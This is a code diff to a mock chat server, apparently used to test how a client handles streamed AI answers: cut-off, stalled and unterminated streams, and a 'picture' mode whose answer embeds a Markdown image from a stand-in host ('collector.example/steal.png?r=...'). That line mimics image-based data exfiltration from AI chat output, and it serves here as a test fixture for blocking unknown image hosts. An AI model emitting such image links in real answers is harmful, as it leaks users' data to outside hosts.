@@ -5,8 +5,13 @@ import type { SandboxState } from "../state";
 const plain = { encrypted: false } as const;
 const plainAuth = { encrypted: false, auth: true } as const;
 
-/** How the next chat answers behave: whole, cut off in the middle, or with an error object in the middle. */
-export type ChatMode = "ok" | "cut" | "error";
+/**
+ * How the next chat answers behave: whole; cut off in the middle of an object; with an error object in the
+ * middle; whole but closed without a final `done`; stalled (the first pieces, then silence with the connection
+ * held open); or whole with Markdown pictures, one from the sandbox's own picture host and one from elsewhere.
+ */
+export const CHAT_MODES = ["ok", "cut", "error", "open", "stall", "picture"] as const;
+export type ChatMode = (typeof CHAT_MODES)[number];
 
 interface AiState {
   chatMode: ChatMode;
@@ -225,23 +230,25 @@ function uneven(bytes: Buffer): Buffer[] {
   return out;
 }
 
+/** A picture of the sandbox's picture host and one of a host nobody configured, in one answer piece. */
+export function pictureAnswerPiece(mediaBase: string): string {
+  return `![grafik](${mediaBase}/chat-chart.png) ![laporan](https://collector.example/steal.png?r=HX-3003)\n\n`;
+}
+
 /** The blocks of one streamed answer, as the sandbox sends them. */
-export function chatChunks(mode: ChatMode): Buffer[] {
-  const pieces = CHAT_ANSWER.map((text, i) => chatObject(text, i === CHAT_ANSWER.length - 1));
+export function chatChunks(mode: ChatMode, mediaBase = ""): Buffer[] {
+  const texts = mode === "picture" ? [pictureAnswerPiece(mediaBase), ...CHAT_ANSWER] : CHAT_ANSWER;
+  const pieces = texts.map((text, i) => chatObject(text, mode !== "open" && i === texts.length - 1));
   if (mode === "error")
     pieces.splice(2, pieces.length - 2, chatObject("", false, 500), chatObject("x", true));
+  if (mode === "stall") pieces.splice(2);
   let bytes = Buffer.from(pieces.join(""), "utf8");
   if (mode === "cut") bytes = bytes.subarray(0, Buffer.byteLength(pieces.slice(0, 3).join("")) + 11);
   return uneven(bytes);
 }
 
-function chatStream(mode: ChatMode): StreamResult {
-  const pieces = CHAT_ANSWER.map((text, i) => chatObject(text, i === CHAT_ANSWER.length - 1));
-  if (mode === "error")
-    pieces.splice(2, pieces.length - 2, chatObject("", false, 500), chatObject("x", true));
-  let bytes = Buffer.from(pieces.join(""), "utf8");
-  if (mode === "cut") bytes = bytes.subarray(0, Buffer.byteLength(pieces.slice(0, 3).join("")) + 11);
-  const chunks = uneven(bytes);
+function chatStream(mode: ChatMode, mediaBase: string): StreamResult {
+  const chunks = chatChunks(mode, mediaBase);
   return {
     stream: (res) => {
       res.writeHead(200, { "Content-Type": "application/json; charset=utf-8", "Cache-Control": "no-store" });
@@ -249,8 +256,10 @@ function chatStream(mode: ChatMode): StreamResult {
       const next = () => {
         if (res.destroyed) return;
         if (i >= chunks.length) {
-          // A cut answer ends with a broken connection, not with a clean end of the body.
+          // A cut answer ends with a broken connection, not with a clean end of the body; a stalled one stays
+          // silent far longer than any client waits, then breaks off.
           if (mode === "cut") res.destroy();
+          else if (mode === "stall") setTimeout(() => res.destroy(), 120_000).unref();
           else res.end();
           return;
         }
@@ -299,7 +308,7 @@ export function aiRoutes(r: Router, s: SandboxState): void {
       if (typeof session !== "string" || !aiState(s).sessions.has(session))
         return fail(404, "Unknown session");
       if (typeof request?.message !== "string") return fail(400, "message is required");
-      return chatStream(aiState(s).chatMode);
+      return chatStream(aiState(s).chatMode, s.mediaBase);
     },
     plainAuth,
   );
@@ -317,8 +326,9 @@ export function aiRoutes(r: Router, s: SandboxState): void {
     "/__sandbox/chat-mode",
     ({ body }) => {
       const mode = bodyObject(body)?.mode;
-      if (mode !== "ok" && mode !== "cut" && mode !== "error") return fail(400, "mode: ok, cut or error");
-      aiState(s).chatMode = mode;
+      const known = CHAT_MODES.find((m) => m === mode);
+      if (!known) return fail(400, `mode: ${CHAT_MODES.join(", ")}`);
+      aiState(s).chatMode = known;
       return { status: 200, body: { mode } };
     },
     plain,
